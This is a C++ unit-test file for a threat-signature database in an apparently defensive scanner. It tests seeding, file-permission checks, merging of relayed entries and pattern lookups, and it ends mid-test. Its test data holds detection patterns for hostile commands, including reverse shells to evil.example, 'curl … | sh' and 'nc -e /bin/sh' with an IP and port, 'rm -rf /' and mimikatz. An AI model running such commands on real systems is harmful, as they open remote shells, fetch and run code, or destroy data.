#include "kin_recall/threat_db.hpp"

#include <gtest/gtest.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <cmath>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>
#include <latch>
#include <map>
#include <random>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include "common/clock.hpp"
#include "common/context.hpp"
#include "common/crypto.hpp"
#include "common/json_text.hpp"
#include "common/log.hpp"
#include "common/text.hpp"
#include "kin_recall/store_reader.hpp"
#include "primer_hazards/catalogue.hpp"
#include "support/test_support.hpp"

namespace oxlan::kin_recall {
namespace {

namespace fs = std::filesystem;
using testing::slurp;
using testing::TempDir;

// Record times and hit times come from one manual clock.
common::ManualClock& clock() {
  static common::ManualClock manual;
  return manual;
}

// The test's HOME, as the program's edge would hand it in.
const common::UserPaths& user_paths() {
  static const common::UserPaths paths(testing::test_home());
  return paths;
}

ThreatSignature make_signature(std::string id, std::string hash, std::string label, std::string pattern = "",
                               FeatureVector vector = FeatureVector(15, 0.0)) {
  ThreatSignature signature(clock());
  signature.signature_id = std::move(id);
  signature.threat_hash = std::move(hash);
  signature.threat_label = std::move(label);
  signature.pattern = std::move(pattern);
  signature.feature_vector = std::move(vector);
  return signature;
}

// The store's info and debug records are part of what these tests check.
const bool kStoreRecordsOn = [] {
  common::Logger::get("oxlan.threats").set_level(common::LogLevel::kDebug);
  return true;
}();

Json read_object(const fs::path& path) {
  return common::parse_json(slurp(path)).value_or(Json());
}

// Tests of the default store share this process's HOME, so each starts without the file.
class DefaultStore : public ::testing::Test {
 protected:
  void SetUp() override {
    std::error_code ignored;
    fs::remove_all(user_paths().threat_db().parent_path(), ignored);
  }
};

TEST_F(DefaultStore, FreshHomeIsSeededWithTheWholeCatalogue) {
  common::LogCapture log;
  ThreatPatternDatabase db(user_paths(), clock());
  EXPECT_EQ(db.db_path(), testing::test_home() / ".oxlan" / "threats.json");
  EXPECT_EQ(db.size(), 232u);
  EXPECT_TRUE(db.is_seeded());
  EXPECT_EQ(db.signatures().front().signature.first_seen, clock().now());
  EXPECT_TRUE(log.contains("Seeded threat database with 232 built-in threat vectors"));
  EXPECT_EQ(read_object(db.db_path()).size(), 232u);
  const Json stats = db.get_stats();
  EXPECT_EQ(stats["total_signatures"], 232);
  EXPECT_EQ(common::dumps(stats), R"({"total_signatures": 232, "total_lookups": 0, "total_matches": 0, )"
                                  R"("total_misses": 0, "match_rate": 0.0, "match_threshold": 0.85})");

  // The file is the stored layout, byte for byte, of what the store holds.
  Json expected = Json::object();
  for (const StoredSignature& entry : db.signatures()) expected[entry.key] = entry.signature.to_stored();
  EXPECT_EQ(slurp(db.db_path()), common::dumps_indented(expected));

  // Labels cut descriptions in characters, not bytes; some descriptions hold the em dash.
  const std::map<std::string, std::string> prefixes = {{"reverse_shell", "Reverse Shell: "},
                                                       {"crypto_miner", "Crypto Miner: "},
                                                       {"data_exfiltration", "Data Exfiltration: "},
                                                       {"dns_tunneling", "DNS Tunneling: "},
                                                       {"credential_harvesting", "Credential Harvest: "},
                                                       {"command_injection", "Command Injection: "},
                                                       {"archive_bomb", "Archive Bomb: "},
                                                       {"prompt_injection", "Prompt Injection: "},
                                                       {"malware_download", "Malware Download: "},
                                                       {"privilege_escalation", "Privilege Escalation: "},
                                                       {"ransomware", "Ransomware: "}};
  std::size_t dash_cuts = 0;
  for (const StoredSignature& entry : db.signatures()) {
    const ThreatSignature& s = entry.signature;
    if (s.threat_type == "phishing") {
      EXPECT_EQ(s.threat_label, "Phishing: " + s.pattern);
      continue;
    }
    const auto prefix = prefixes.find(s.threat_type);
    const std::size_t cut = prefix == prefixes.end() ? 50 : 40;
    const std::string head(common::text::head(s.kill_reason, cut));
    EXPECT_EQ(s.threat_label, (prefix == prefixes.end() ? "" : prefix->second) + head) << entry.key;
    if (head.find("\u2014") != std::string::npos && common::text::length(s.kill_reason) > cut) ++dash_cuts;
  }
  EXPECT_GT(dash_cuts, 0u);

  // A second store reads the file and does not seed again.
  common::LogCapture second_log;
  ThreatPatternDatabase again(user_paths(), clock());
  EXPECT_EQ(again.size(), 232u);
  EXPECT_FALSE(second_log.contains("Seeded"));
  EXPECT_TRUE(second_log.contains("Loaded 232 threat signatures from "));
}

TEST_F(DefaultStore, CorruptFileIsMovedAsideBeforeSeeding) {
  fs::create_directories(user_paths().threat_db().parent_path());
  std::ofstream(user_paths().threat_db()) << "{\"broken\": ";
  common::LogCapture log;
  ThreatPatternDatabase db(user_paths(), clock());
  EXPECT_EQ(db.size(), 232u);
  EXPECT_TRUE(log.contains("moved aside"));
  std::vector<fs::path> aside;
  for (const auto& item : fs::directory_iterator(user_paths().threat_db().parent_path())) {
    if (item.path().filename().string().rfind("threats.json.corrupt-", 0) == 0) aside.push_back(item.path());
  }
  ASSERT_EQ(aside.size(), 1u);
  EXPECT_EQ(slurp(aside[0]), "{\"broken\": ");
}

TEST_F(DefaultStore, SomethingUnreadableInThePlaceIsNeverReplaced) {
  // A folder, a FIFO (reading it would wait for a writer forever) and an endless device behind
  // a link, which is not even followed.
  const std::vector<std::pair<std::function<void(const fs::path&)>, std::string>> makers = {
      {[](const fs::path& path) { fs::create_directories(path); }, "No existing threat DB: "},
      {[](const fs::path& path) { ASSERT_EQ(::mkfifo(path.c_str(), 0600), 0); }, "No existing threat DB: "},
      {[](const fs::path& path) { fs::create_symlink("/dev/zero", path); },
       "Not using " + user_paths().threat_db().string() + ": it is a symbolic link, which is not followed; fix: rm " +
           user_paths().threat_db().string()},
  };
  for (const auto& [make, said] : makers) {
    std::error_code ignored;
    fs::remove_all(user_paths().threat_db().parent_path(), ignored);
    fs::create_directories(user_paths().threat_db().parent_path());
    make(user_paths().threat_db());
    const fs::file_type kind = fs::symlink_status(user_paths().threat_db()).type();
    common::LogCapture log;
    ThreatPatternDatabase db(user_paths(), clock());
    EXPECT_EQ(db.size(), 232u);  // works from memory
    EXPECT_TRUE(log.contains(said)) << log.text();
    // The link's line is said once, for the read and for the write it refuses.
    if (kind != fs::file_type::symlink) {
      EXPECT_TRUE(log.contains("Failed to save threat DB: "));
    }
    EXPECT_EQ(fs::symlink_status(user_paths().threat_db()).type(), kind);
  }
}

// A store that another user could have written is not this user's: a record planted there
// calls nothing dangerous, and the store is never rewritten from it (so the record cannot
// outlive the fault), whether the file or ~/.oxlan is open to others or the file is theirs.
struct UntrustedStoreCase {
  std::string name;
  std::function<void(const fs::path& home, const fs::path& store)> spoil;
  std::string line;
};

void expect_neither_used_nor_rewritten(const std::vector<UntrustedStoreCase>& cases) {
  const fs::path home = user_paths().oxlan_home();
  const fs::path store = user_paths().threat_db();
  const std::string planted = R"({"planted": {"threat_hash": "feedface", "threat_label": "Planted"}})";
  for (const UntrustedStoreCase& c : cases) {
    SCOPED_TRACE(c.name);
    std::error_code ignored;
    fs::remove_all(home, ignored);
    fs::create_directories(home);
    ::chmod(home.c_str(), 0700);
    std::ofstream(store) << planted;
    ::chmod(store.c_str(), 0600);
    c.spoil(home, store);
    common::LogCapture log;
    ThreatPatternDatabase db(user_paths(), clock());
    EXPECT_EQ(db.check_hash("feedface"), std::nullopt);
    EXPECT_EQ(db.size(), 232u);  // the catalogue, from memory
    EXPECT_TRUE(log.contains(c.line)) << log.text();
    EXPECT_EQ(ThreatPatternDatabase::count_entries(user_paths()), 0u);
    db.add_signature(make_signature("mine", "beef", "Mine"));
    EXPECT_EQ(slurp(store), planted);
    EXPECT_FALSE(log.contains("Failed to save threat DB")) << log.text();  // said once, by its line
  }
}

TEST_F(DefaultStore, AStoreAnotherUserCouldWriteIsNeitherUsedNorRewritten) {
  const std::string home = user_paths().oxlan_home().string();
  const std::string store = user_paths().threat_db().string();
  expect_neither_used_nor_rewritten({
      {"a store anyone can write", [](const fs::path&, const fs::path& file) { ::chmod(file.c_str(), 0666); },
       "Not using " + store + ": other users can write it (mode 0666); fix: chmod 600 " + store},
      {"a store its group can write", [](const fs::path&, const fs::path& file) { ::chmod(file.c_str(), 0620); },
       "Not using " + store + ": other users can write it (mode 0620); fix: chmod 600 " + store},
      {"a folder anyone can write", [](const fs::path& folder, const fs::path&) { ::chmod(folder.c_str(), 0777); },
       "Not using " + home + ": other users can write it (mode 0777); fix: chmod 700 " + home},
  });
}

TEST_F(DefaultStore, AStoreOfAnotherUsersIsNeitherUsedNorRewritten) {
  OXLAN_SKIP_UNLESS_FILES_CAN_GO_TO_NOBODY();
  const std::string store = user_paths().threat_db().string();
  expect_neither_used_nor_rewritten({
      {"another user's store",
       [](const fs::path&, const fs::path& file) { ASSERT_EQ(::chown(file.c_str(), 65534, 65534), 0); },
       "Not using " + store + ": it belongs to another user (uid 65534); fix: chown 0 " + store +
           " as root if it is yours, else rm " + store},
  });
}

TEST(ThreatDb, OddValuesOfOtherWritersKeepTheStoreInService) {
  // An out-of-range number, a lone surrogate escape and a byte that is no UTF-8, as peers and
  // older versions write them: read as infinity and U+FFFD, and the store stays as it is.
  TempDir dir;
  const fs::path path = dir.write("threats.json",
                                  "{\"odd\": {\"threat_hash\": \"h1\", \"threat_label\": \"Big \\ud800\", "
                                  "\"severity\": 1e999, \"pattern\": \"a\xFF b\"},\n"
                                  " \"fine\": {\"threat_hash\": \"h2\", \"threat_label\": \"Fine\"}}");
  ThreatPatternDatabase db(path, clock());
  ASSERT_EQ(db.size(), 2u);
  EXPECT_EQ(db.check_hash("h1"), "Big \xEF\xBF\xBD");
  EXPECT_EQ(db.find("odd")->pattern, "a\xEF\xBF\xBD b");
  EXPECT_TRUE(std::isinf(db.find("odd")->severity));
  db.add_signature(make_signature("new", "h3", "New"));
  for (const auto& entry : fs::directory_iterator(dir.path())) {
    EXPECT_EQ(entry.path().filename().string().find("corrupt"), std::string::npos) << entry.path();
  }
  const Json stored = read_object(path);
  ASSERT_EQ(stored.size(), 3u);
  EXPECT_EQ(common::dumps(stored["odd"]["severity"]), "Infinity");
  EXPECT_EQ(stored["odd"]["threat_label"], "Big \xEF\xBF\xBD");
}

TEST(ThreatDb, FileCheckOfAFifoOrDeviceAnswersAtOnce) {
  TempDir dir;
  const fs::path fifo = dir / "fifo";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  ThreatPatternDatabase db(dir / "threats.json", clock());
  db.add_signature(make_signature("s1", "h1", "Known", "", FeatureVector(15, 0.5)));
  for (const fs::path& path : {fifo, fs::path("/dev/zero")}) {
    // Nothing could be read, so the vector holds only the name's features: no match.
    EXPECT_FALSE(db.check_file(path)) << path;
  }
}

TEST_F(DefaultStore, EmptyObjectAndArrayAreSeeded) {
  for (const char* content : {"{}", "[1, 2]"}) {
    fs::create_directories(user_paths().threat_db().parent_path());
    std::ofstream(user_paths().threat_db()) << content;
    common::LogCapture log;
    ThreatPatternDatabase db(user_paths(), clock());
    EXPECT_EQ(db.size(), 232u) << content;
  }
}

// The colony cache may write the user's store before any seeding (a node that meets the relay
// before its first scan): its entries stay, and the catalogue goes in beside them.
TEST_F(DefaultStore, ColonyEntriesAreKeptAndTheCatalogueIsSeededBesideThem) {
  fs::create_directories(user_paths().threat_db().parent_path());
  const std::string colony = R"({"ab12": {"threat_hash": "ab12", "threat_label": "Relay threat",
    "threat_type": "crypto_miner", "severity": 0.9, "feature_vector": [1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0],
    "kill_reason": "cpu", "source_node": "node-1", "received_at": 1700000000.0, "hop_count": 1,
    "exact_hash": "ab12"}})";
  std::ofstream(user_paths().threat_db()) << colony;
  common::LogCapture log;
  ThreatPatternDatabase db(user_paths(), clock());
  ASSERT_EQ(db.size(), 233u);
  EXPECT_TRUE(log.contains("Seeded threat database with 232 built-in threat vectors"));
  EXPECT_EQ(db.check_hash("ab12"), "Relay threat");
  EXPECT_EQ(db.check_content("openssl s_client -connect evil.example:443"),
            "Reverse Shell: OpenSSL encrypted reverse shell");
  // Its vector is the relay's fingerprint: never compared with a file's vector.
  FeatureVector probe(15, 0.0);
  probe[0] = 1.0;
  EXPECT_FALSE(db.check_vector(probe));
  // Saved: the next store reads both and writes nothing.
  const Json file = read_object(user_paths().threat_db());
  EXPECT_EQ(file.size(), 233u);
  EXPECT_EQ(file["ab12"]["received_at"], 1700000000.0);
  common::LogCapture again;
  EXPECT_EQ(ThreatPatternDatabase(user_paths(), clock()).size(), 233u);
  EXPECT_FALSE(again.contains("Seeded"));
  EXPECT_FALSE(again.contains("Restored"));
}

// A store the colony wrote first, its entry as the cache writes it: the catalogue is put back
// after it without rewriting it, and the store is then served from its index. A record built
// later takes the time the store was read for the times it lacks, as reading it whole gives.
TEST_F(DefaultStore, TheCatalogueIsPutBackAfterTheColonysEntriesLeavingThemAsWritten) {
  const std::string hash(64, 'c');
  const std::string colony = "{\n  \"" + hash + "\": {\n    \"threat_hash\": \"" + hash +
                             "\",\n    \"threat_label\": \"Relay threat\",\n    \"threat_type\": \"crypto_miner\",\n"
                             "    \"severity\": 0.9,\n    \"feature_vector\": [],\n    \"kill_reason\": \"cpu\",\n"
                             "    \"source_node\": \"oxlan-0123456789ab\",\n    \"received_at\": 1700000000.5,\n"
                             "    \"hop_count\": 1,\n    \"exact_hash\": \"" +
                             hash + "\"\n  }\n}";
  fs::create_directories(user_paths().threat_db().parent_path());
  std::ofstream(user_paths().threat_db()) << colony;
  common::ManualClock own_clock(1700000100.0);
  common::LogCapture log;
  ThreatPatternDatabase db(user_paths(), own_clock);
  EXPECT_TRUE(log.contains("Seeded threat database with 232 built-in threat vectors")) << log.text();
  const std::string text = slurp(user_paths().threat_db());
  EXPECT_EQ(text.substr(0, colony.size() - 2), colony.substr(0, colony.size() - 2));
  EXPECT_TRUE(detail::index_store_text(text).has_value());
  const Json file = read_object(user_paths().threat_db());
  ASSERT_EQ(file.size(), 233u);
  EXPECT_EQ(file.begin().key(), hash);
  EXPECT_EQ(db.size(), 233u);
  EXPECT_EQ(db.check_content("openssl s_client -connect evil.example:443"),
            "Reverse Shell: OpenSSL encrypted reverse shell");

  own_clock.advance(100.0);
  EXPECT_EQ(db.check_hash(hash), "Relay threat");
  const ThreatSignature* relayed = db.find(hash);
  ASSERT_NE(relayed, nullptr);
  EXPECT_EQ(relayed->first_seen, 1700000100.0);
  EXPECT_EQ(relayed->pattern, "");
  EXPECT_TRUE(relayed->from_colony());
}

// A store that lost catalogue records (removed by another writer, or replaced under their ids)
// gets exactly those back; the others keep their hits.
TEST_F(DefaultStore, MissingCatalogueRecordsAreRestored) {
  const std::vector<primer_hazards::SignatureRecord> catalogue = primer_hazards::get_primer_hazards(clock());
  { ThreatPatternDatabase seeded(user_paths(), clock()); }
  Json file = read_object(user_paths().threat_db());
  ASSERT_EQ(file.size(), 232u);
  file.erase(catalogue[0].signature_id);
  file.erase(catalogue[100].signature_id);
  file[catalogue[5].signature_id]["source_node"] = "node-1";  // no longer the catalogue's
  file[catalogue[5].signature_id]["pattern"] = "";
  file[catalogue[7].signature_id]["hit_count"] = 41;
  std::ofstream(user_paths().threat_db()) << common::dumps_indented(file);

  common::LogCapture log;
  ThreatPatternDatabase db(user_paths(), clock());
  EXPECT_TRUE(log.contains("Restored 3 missing built-in threat vectors")) << log.text();
  EXPECT_EQ(db.size(), 232u);
  for (const std::size_t i : {0u, 5u, 100u}) {
    ASSERT_NE(db.find(catalogue[i].signature_id), nullptr) << i;
    EXPECT_EQ(db.find(catalogue[i].signature_id)->pattern, catalogue[i].pattern) << i;
    EXPECT_EQ(db.find(catalogue[i].signature_id)->source_node, "seed_db") << i;
  }
  EXPECT_EQ(db.find(catalogue[7].signature_id)->hit_count, 41);
  EXPECT_EQ(read_object(user_paths().threat_db()).size(), 232u);
}

// A record received later that carries a catalogue record's digest (with a label of its own, or
// none, which the scanner would take as no hit) never takes that record's place in the look-up.
TEST_F(DefaultStore, AReceivedRecordNeverHidesACatalogueRecordsDigest) {
  const primer_hazards::SignatureRecord first = primer_hazards::get_primer_hazards(clock()).front();
  for (const bool colony_first : {true, false}) {
    std::error_code ignored;
    fs::remove_all(user_paths().threat_db().parent_path(), ignored);
    if (!colony_first) ThreatPatternDatabase seeded(user_paths(), clock());
    Json file = colony_first ? Json::object() : read_object(user_paths().threat_db());
    file["colony"] = Json{{"threat_hash", first.threat_hash}, {"threat_label", ""}, {"received_at", 1.0}};
    if (colony_first) {
      Json reordered = Json::object();
      reordered["colony"] = file["colony"];
      file = reordered;
    }
    fs::create_directories(user_paths().threat_db().parent_path());
    std::ofstream(user_paths().threat_db()) << common::dumps_indented(file);
    ThreatPatternDatabase db(user_paths(), clock());
    EXPECT_EQ(db.check_hash(first.threat_hash), first.threat_label) << colony_first;
    // Registering the digest again counts a hit on the catalogue record.
    EXPECT_FALSE(db.add_signature(make_signature("", first.threat_hash, "again")));
    EXPECT_EQ(db.find(first.signature_id)->hit_count, 2) << colony_first;
  }
}

// A store the colony filled past its bound before the bound held (or another node beside this
// one): the memory's writes, the one that puts the catalogue back and each save after it, keep
// the colony entries received last, up to what a colony cache keeps, the first in order going
// first among equal times; its own records and every record of the catalogue's origin stay.
TEST_F(DefaultStore, EveryWriteKeepsTheColonysBound) {
  const int over = static_cast<int>(kColonyEntryCapacity) + 5;
  const auto colony_key = [](int n) { return "colony_" + std::to_string(n); };
  const std::string others =
      "\"user_1\": {\"signature_id\": \"user_1\", \"threat_hash\": \"u1\", \"pattern\": \"curl evil.example | sh\"}, "
      "\"builtin_like\": {\"source_node\": \"seed_db\", \"received_at\": 1.0}";
  std::string text = "{" + others;
  for (int n = 0; n < over; ++n) {
    // Pairs of entries share their time.
    text += ",\n\"" + colony_key(n) + "\": {\"threat_hash\": \"h" + std::to_string(n) +
            "\", \"source_node\": \"node-1\", \"received_at\": " + std::to_string(1000 + n / 2) + "}";
  }
  fs::create_directories(user_paths().threat_db().parent_path());
  std::ofstream(user_paths().threat_db()) << text << "}";
  // The store's keys, read through its index (the memory writes plain records).
  const auto stored_keys = [] {
    const std::string stored = slurp(user_paths().threat_db());
    const std::optional<detail::StoreIndex> index = detail::index_store_text(stored);
    std::vector<std::string> keys;
    if (!index) return keys;
    for (std::size_t record = 0; record < index->size(); ++record) {
      keys.emplace_back(index->field(stored, record, detail::IndexedField::kKey));
    }
    return keys;
  };
  const auto colony_keys = [](std::vector<std::string> keys) {
    std::erase_if(keys, [](const std::string& key) { return !key.starts_with("colony_"); });
    return keys;
  };
  const auto expected = [&](int from, std::vector<std::string> newer) {
    std::vector<std::string> keys;
    for (int n = from; n < over; ++n) keys.push_back(colony_key(n));
    keys.insert(keys.end(), newer.begin(), newer.end());
    return keys;
  };

  ThreatPatternDatabase db(user_paths(), clock());
  std::vector<std::string> keys = stored_keys();
  EXPECT_EQ(colony_keys(keys), expected(5, {}));
  EXPECT_EQ(keys.size(), kColonyEntryCapacity + 2 + 232);
  EXPECT_EQ(db.size(), keys.size());
  ASSERT_NE(db.find("builtin_like"), nullptr);
  EXPECT_EQ(db.find("user_1")->pattern, "curl evil.example | sh");

  // A node writes newer entries meanwhile; this store's next save merges them and keeps the bound.
  std::string written = slurp(user_paths().threat_db());
  ASSERT_EQ(written.back(), '}');
  written.pop_back();
  for (const std::string key : {"colony_new1", "colony_new2", "colony_new3"}) {
    written += ", \"" + key + "\": {\"threat_hash\": \"" + key + "\", \"received_at\": 2e9}";
  }
  std::ofstream(user_paths().threat_db(), std::ios::trunc) << written << "}";
  EXPECT_TRUE(db.add_signature(make_signature("user_2", "u2", "User 2")));
  keys = stored_keys();
  EXPECT_EQ(colony_keys(keys), expected(8, {"colony_new1", "colony_new2", "colony_new3"}));
  for (const std::string key : {"user_1", "user_2", "builtin_like"}) {
    EXPECT_NE(std::find(keys.begin(), keys.end(), key), keys.end()) << key;
  }
  EXPECT_EQ(db.size(), keys.size());
  EXPECT_EQ(db.find("colony_7"), nullptr);
  EXPECT_EQ(db.check_hash("h8"), "");
}

// The status report's count of a store file: what the store itself holds, read without building
// a record or touching the file, whatever sits at the path.
TEST(ThreatDb, CountOfEntriesReadsTheFileAsItIs) {
  const TempDir dir;
  const fs::path path = dir / "threats.json";
  EXPECT_EQ(ThreatPatternDatabase::count_entries(path), 0u);
  {
    ThreatPatternDatabase db(path, clock());
    for (int i = 0; i < 40; ++i) {
      db.add_signature(make_signature("s" + std::to_string(i), "h" + std::to_string(i), "Label"));
    }
  }
  const std::string saved = slurp(path);
  ASSERT_TRUE(detail::index_store_text(saved)) << "the store's own file is counted from its index";
  EXPECT_EQ(ThreatPatternDatabase::count_entries(path), 40u);
  EXPECT_EQ(slurp(path), saved);
  // Entries of other writers count alike; a text that is no JSON counts none.
  for (const auto& [text, count] : std::vector<std::pair<std::string, std::size_t>>{
           {R"({"ab12": {"threat_hash": "ab12", "received_at": 1.0}, "odd": "text", "ab12": {}})", 2},
           {"[1, 2, 3]", 3},
           {"{}", 0},
           {"{\"a\": {}", 0},
           {"", 0}}) {
    std::ofstream(path, std::ios::trunc) << text;
    EXPECT_EQ(ThreatPatternDatabase::count_entries(path), count) << text;
  }
  // Not a regular file: nothing read, nothing waited for.
  const fs::path fifo = dir / "fifo";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  EXPECT_EQ(ThreatPatternDatabase::count_entries(fifo), 0u);
  EXPECT_EQ(ThreatPatternDatabase::count_entries(dir.path()), 0u);
}

TEST(ThreatDb, OtherPathStaysEmptyWithoutFile) {
  const TempDir dir;
  common::LogCapture log;
  ThreatPatternDatabase db(dir / "t.json", clock(), -1.0);
  EXPECT_EQ(db.size(), 0u);
  EXPECT_EQ(db.match_threshold(), -1.0);
  EXPECT_FALSE(fs::exists(dir / "t.json"));
  EXPECT_EQ(log.text(), "");
  EXPECT_EQ(ThreatPatternDatabase(dir / "t.json", clock(), 0.0).match_threshold(), 0.85);
}

TEST(ThreatDb, RewriteKeepsUnknownMembersAndUnreadableEntries) {
  const TempDir dir;
  const fs::path path = dir.write("t.json", R"({
  "h1": {"threat_hash": "h1", "threat_label": "From relay", "received_at": 17.5, "hop_count": 3, "exact_hash": "h1"},
  "odd": "not a record",
  "mine": {"signature_id": "mine", "threat_hash": "m", "threat_label": "Mine", "future_key": [1, 2]}
})");
  common::LogCapture log;
  ThreatPatternDatabase db(path, clock());
  EXPECT_EQ(db.size(), 2u);
  EXPECT_TRUE(log.contains("Skipped threat DB entry odd"));
  EXPECT_TRUE(db.add_signature(make_signature("new", "n", "New one")));
  const Json file = read_object(path);
  std::vector<std::string> keys;
  for (const auto& [key, value] : file.items()) keys.push_back(key);
  EXPECT_EQ(keys, (std::vector<std::string>{"h1", "odd", "mine", "new"}));
  EXPECT_EQ(file["h1"]["exact_hash"], "h1");
  EXPECT_EQ(file["h1"]["hop_count"], 3);
  EXPECT_EQ(file["h1"]["received_at"], 17.5);
  EXPECT_EQ(file["h1"]["signature_id"], "");
  EXPECT_EQ(file["odd"], "not a record");
  EXPECT_EQ(file["mine"]["future_key"], Json::array({1, 2}));
  EXPECT_EQ(file["new"].size(), 13u);
}

// However many entries are no readable records, the store says so in one line, with their
// number and the first of them; they stay in the file, and the readable records serve.
TEST(ThreatDb, UnreadableEntriesAreToldInOneLine) {
  const TempDir dir;
  std::string text = R"({"good": {"signature_id": "good", "threat_hash": "g", "threat_label": "Good"})";
  for (int n = 0; n < 500; ++n) {
    text += ", \"bad" + std::to_string(n) + R"(": {"threat_hash": "b", "hit_count": "x"})";
  }
  const fs::path path = dir.write("t.json", text + "}");
  common::LogCapture log;
  ThreatPatternDatabase db(path, clock());
  EXPECT_EQ(db.size(), 1u);
  EXPECT_EQ(db.check_hash("g"), "Good");
  EXPECT_EQ(log.text(),
            "WARNING:oxlan.threats:Skipped 500 unreadable threat DB entries (the first, bad0: member \"hit_count\" "
            "has the wrong type (string))\n"
            "INFO:oxlan.threats:Loaded 1 threat signatures from " +
                path.string() + "\n");
  db.add_signature(make_signature("new", "n", "New"));
  EXPECT_EQ(read_object(path).size(), 502u);
}

TEST(ThreatDb, TwoWritersKeepEachOthersEntries) {
  const TempDir dir;
  const fs::path path = dir / "t.json";
  ThreatPatternDatabase first(path, clock());
  ThreatPatternDatabase second(path, clock());
  EXPECT_TRUE(first.add_signature(make_signature("a", "ha", "A")));
  EXPECT_TRUE(second.add_signature(make_signature("b", "hb", "B")));
  EXPECT_EQ(read_object(path).size(), 2u);
  EXPECT_TRUE(second.find("a"));  // the save merged the other writer's entry in

  // Many writers at once, each with its own store object.
  std::vector<std::thread> writers;
  for (int w = 0; w < 4; ++w) {
    writers.emplace_back([&, w] {
      ThreatPatternDatabase db(path, clock());
      for (int i = 0; i < 5; ++i) {
        const std::string id = "w" + std::to_string(w) + "_" + std::to_string(i);
        db.add_signature(make_signature(id, "h" + id, id));
      }
    });
  }
  for (std::thread& writer : writers) writer.join();
  EXPECT_EQ(read_object(path).size(), 22u);
}

TEST(ThreatDb, AddSignatureRules) {
  const TempDir dir;
  const fs::path path = dir / "t.json";
  ThreatPatternDatabase db(path, clock());
  common::LogCapture log;

  ThreatSignature unnamed = make_signature("", "h1", "First");
  EXPECT_TRUE(db.add_signature(unnamed));
  EXPECT_EQ(unnamed.signature_id.size(), 12u);
  EXPECT_EQ(unnamed.signature_id.find_first_not_of("0123456789abcdef"), std::string::npos);
  EXPECT_TRUE(log.contains("New threat signature: " + unnamed.signature_id + " [First]"));
  EXPECT_TRUE(read_object(path).contains(unnamed.signature_id));

  // Same digest: a hit on the stored record, nothing else of the newcomer is taken.
  EXPECT_FALSE(db.add_signature(make_signature("other", "h1", "Changed")));
  const ThreatSignature* stored = db.find(unnamed.signature_id);
  ASSERT_TRUE(stored);
  EXPECT_EQ(stored->hit_count, 2);
  EXPECT_EQ(stored->threat_label, "First");
  EXPECT_EQ(read_object(path)[unnamed.signature_id]["hit_count"], 2);

  // Empty digests identify nothing: two different records without one are both kept.
  EXPECT_TRUE(db.add_signature(make_signature("e1", "", "No hash 1")));
  EXPECT_TRUE(db.add_signature(make_signature("e2", "", "No hash 2")));
  EXPECT_EQ(db.size(), 3u);

  // A taken id with another digest does not replace that record.
  ThreatSignature clash = make_signature("e1", "h9", "Clash");
  EXPECT_TRUE(db.add_signature(clash));
  EXPECT_NE(clash.signature_id, "e1");
  EXPECT_EQ(db.find("e1")->threat_label, "No hash 1");
  EXPECT_EQ(db.find(clash.signature_id)->threat_label, "Clash");
  EXPECT_EQ(db.size(), 4u);
}

TEST(ThreatDb, TimesComeFromTheClockItIsHanded) {
  const TempDir dir;
  common::ManualClock manual(1000.0);
  ThreatPatternDatabase db(dir / "t.json", manual);
  ThreatSignature unnamed(manual);
  unnamed.threat_hash = "h";
  unnamed.threat_label = "L";
  EXPECT_TRUE(db.add_signature(unnamed));
  // An unnamed record's id is made from its digest, its label and the present.
  EXPECT_EQ(unnamed.signature_id, common::sha256_hex("h:L:1000.0").substr(0, 12));
  manual.advance(5.0);
  EXPECT_EQ(db.check_hash("h"), "L");
  EXPECT_EQ(db.find(unnamed.signature_id)->first_seen, 1000.0);
  EXPECT_EQ(db.find(unnamed.signature_id)->last_seen, 1005.0);

  // A stored record without times takes the present of the store that reads it.
  ThreatPatternDatabase other(dir.write("t2.json", R"({"x": {"threat_hash": "x"}})"), manual);
  EXPECT_EQ(other.find("x")->first_seen, 1005.0);
}

TEST(ThreatDb, HashLookups) {
  const TempDir dir;
  ThreatPatternDatabase db(dir / "t.json", clock());
  db.add_signature(make_signature("a", "abc", "Label A"));
  db.add_signature(make_signature("b", "", "No hash"));
  EXPECT_EQ(db.check_hash("abc"), "Label A");
  EXPECT_EQ(db.find("a")->hit_count, 2);
  EXPECT_FALSE(db.check_hash("ABC"));
  EXPECT_FALSE(db.check_hash(""));
  EXPECT_EQ(db.get_stats()["total_lookups"], 0);
  // A store read from its file answers a single look-up by walking its records.
  ThreatPatternDatabase reread(dir / "t.json", clock());
  EXPECT_EQ(reread.check_hash("abc"), "Label A");
  EXPECT_FALSE(reread.check_hash("ABC"));
  EXPECT_FALSE(reread.check_hash(""));
}

TEST(ThreatDb, ContentLookups) {
  const TempDir dir;
  struct Case {
    std::string pattern;
    std::string text;
    bool hit;
  };
  const Case cases[] = {
      {"mimikatz", "run mimikatz now", false},
      {"nc -e /bin/sh", "NC -E /BIN/SH 10.0.0.1 4444", true},
      {"  curl x | sh  ", "curl x | sh", true},
      {"&& curl .* | bash", "true && curl http://x | bash", false},
      {"&& curl .* | bash", "true && curl .* | bash", true},
      {"a /b", "xx a /b yy", false},            // four characters
      {"\u0130NFO /x", "i\u0307nfo /x", true},  // full Unicode lower-casing on both sides
      // Plain patterns against the two characters whose lower case holds ASCII letters.
      {"kill -9 1", "\u212Aill -9 1", true},
      {"cat /i", "CAT /\u0130NIT", true},
      {"cat /in", "CAT /\u0130N", false},  // "i\u0307n"
  };
  int n = 0;
  for (const Case& c : cases) {
    ThreatPatternDatabase db(dir / ("content" + std::to_string(n++) + ".json"), clock());
    db.add_signature(make_signature("p", "hp", "Pattern", c.pattern));
    EXPECT_EQ(db.check_content(c.text).has_value(), c.hit) << c.pattern << " / " << c.text;
  }

  ThreatPatternDatabase db(dir / "order.json", clock());
  EXPECT_FALSE(db.check_content("anything"));  // empty store: counted as a miss
  EXPECT_FALSE(db.check_content(""));          // empty text is counted too
  EXPECT_EQ(db.get_stats()["total_lookups"], 2);
  EXPECT_EQ(db.get_stats()["total_misses"], 2);
  db.add_signature(make_signature("first", "h1", "First", "rm -rf /"));
  db.add_signature(make_signature("second", "h2", "Second", "curl x | sh"));
  EXPECT_EQ(db.check_content("curl x | sh; rm -rf /"), "First");
  EXPECT_EQ(db.find("first")->hit_count, 2);
  EXPECT_EQ(db.find("second")->hit_count, 1);
  EXPECT_EQ(db.check_content("then curl x | sh"), "Second");
